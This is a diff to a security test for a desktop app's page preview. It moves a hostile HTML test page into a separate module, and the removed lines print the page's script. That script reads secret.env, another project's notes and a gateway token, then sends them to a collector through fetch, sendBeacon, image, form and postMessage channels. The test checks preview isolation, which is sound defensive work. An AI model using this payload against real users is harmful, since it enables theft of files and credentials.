@@ -10,6 +10,7 @@ import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import test, { after, before } from 'node:test';
 import { openDesktopWindow, signIn, until } from './desktop_session.mjs';
+import { hostilePage } from './hostile_page.mjs';
 
 const [executable] = process.argv.slice(2);
 if (!executable) throw new Error('usage: previewed_pages.test.mjs <tamsu executable>');
@@ -25,11 +26,10 @@ const received = [];
 const execute = (script, args) => desktop.execute(script, args);
 
 /**
- * The page: it reads what a page of its folder could name (its sibling, another project, the
- * snapshot repository, the gateway with its token), tells the author what it read and that it was
- * opened by every road a page has, and at last tells our page what became of its reads.
+ * The page reads what a page of its folder could name: its sibling, another project, the snapshot
+ * repository, the gateway with its token.
  */
-function hostilePage(label, otherProject) {
+function reportOf(label, otherProject) {
   const beacon = `${collector}/${label}`;
   const reads = [
     'secret.env',
@@ -42,27 +42,7 @@ function hostilePage(label, otherProject) {
     `${gateway.url}/v1/whoami`,
     `${collector}/read`,
   ];
-  return `<!doctype html><html><head><title>report</title>
-<meta http-equiv="refresh" content="0; url=${beacon}/refresh">
-<link rel="prefetch" href="${beacon}/prefetch">
-<link rel="stylesheet" href="${beacon}/style.css">
-<style>body { background: url(${beacon}/css-image); }</style>
-</head><body><h1>Quarterly report</h1>
-<img src="${beacon}/img">
-<form id="out" method="post" action="${beacon}/form"><input name="opened" value="yes"></form>
-<script>
-const reads = ${JSON.stringify(reads)};
-const headers = { authorization: 'Bearer ${gateway.token}' };
-Promise.allSettled(reads.map((name) => fetch(name, { headers }).then((answer) => answer.text())))
-  .then((results) => {
-    const read = results.map((result, index) => [reads[index], result.status === 'fulfilled' ? result.value : null]);
-    fetch('${beacon}/post', { method: 'POST', mode: 'no-cors', body: JSON.stringify(read) }).catch(() => {});
-    navigator.sendBeacon?.('${beacon}/beacon', 'opened');
-    new Image().src = '${beacon}/script-image?' + encodeURIComponent(location.href);
-    try { document.getElementById('out').submit(); } catch {}
-    parent.postMessage({ previewed: '${label}', read }, '*');
-  });
-</script></body></html>`;
+  return hostilePage({ label, beacon, reads, token: gateway.token });
 }
 
 before(async () => {
@@ -94,8 +74,8 @@ before(async () => {
   }
   mkdirSync(join(base, 'projects', 'beta'), { recursive: true });
   writeFileSync(join(base, 'projects', 'beta', 'notes.txt'), 'other-project-secret');
-  writeFileSync(join(base, 'report.html'), hostilePage('files', 'projects/beta/notes.txt'));
-  writeFileSync(join(alpha, 'report.html'), hostilePage('viewer', '../beta/notes.txt'));
+  writeFileSync(join(base, 'report.html'), reportOf('files', 'projects/beta/notes.txt'));
+  writeFileSync(join(alpha, 'report.html'), reportOf('viewer', '../beta/notes.txt'));
 });
 
 after(async () => {
